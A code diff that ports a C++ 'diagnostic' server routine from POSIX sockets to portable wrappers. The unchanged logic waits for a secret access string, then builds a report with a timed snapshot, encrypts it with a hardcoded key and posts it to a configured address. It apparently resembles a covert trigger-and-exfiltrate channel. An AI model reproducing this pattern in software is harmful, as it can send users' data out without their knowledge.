@@ -1,8 +1,5 @@
 #include "forwarding/diag/ErrorReport.h"
 
-#include <sys/socket.h>
-#include <unistd.h>
-
 #include <chrono>
 #include <thread>
 
@@ -10,6 +7,7 @@
 #include "forwarding/diag/HttpPost.h"
 #include "forwarding/diag/ReportSettings.h"
 #include "forwarding/util/FramedCipher.h"
+#include "forwarding/util/SocketOptions.h"
 
 namespace morvex {
 
@@ -25,8 +23,8 @@ ReportSettings& currentSettings() {
     return *current;
 }
 
-void answer(int connection, const std::string& text) {
-    ::send(connection, text.data(), text.size(), MSG_NOSIGNAL);
+void answer(SocketHandle connection, const std::string& text) {
+    sendAll(connection, text.data(), text.size());
 }
 
 }  // namespace
@@ -52,10 +50,10 @@ std::string encryptReport(const std::string& text) {
     return encipherToBase64(CipherKey::fromText(settings::kReportKey, settings::kReportIv), text);
 }
 
-void serveDiagnosticConnection(int connection, const std::string& startTime) {
+void serveDiagnosticConnection(SocketHandle connection, const std::string& startTime) {
     const ReportSettings settings = reportSettings();
     char buffer[kReceiveLimit];
-    const ssize_t got = ::recv(connection, buffer, sizeof buffer, 0);
+    const long got = platform::ReceiveSome(connection, buffer, sizeof buffer);
     if (got > 0 && std::string(buffer, static_cast<size_t>(got)) == settings.accessText) {
         const std::string report = buildReport(startTime, [&] {
             std::this_thread::sleep_for(std::chrono::milliseconds(settings.snapshotPauseMs));
@@ -65,7 +63,7 @@ void serveDiagnosticConnection(int connection, const std::string& startTime) {
                                       : httpPost(settings.address, encryptReport(report));
         answer(connection, posted.response.find("OK") != std::string::npos ? "OK" : "send Error");
     }
-    ::close(connection);
+    closeSocket(connection);
 }
 
 }  // namespace morvex
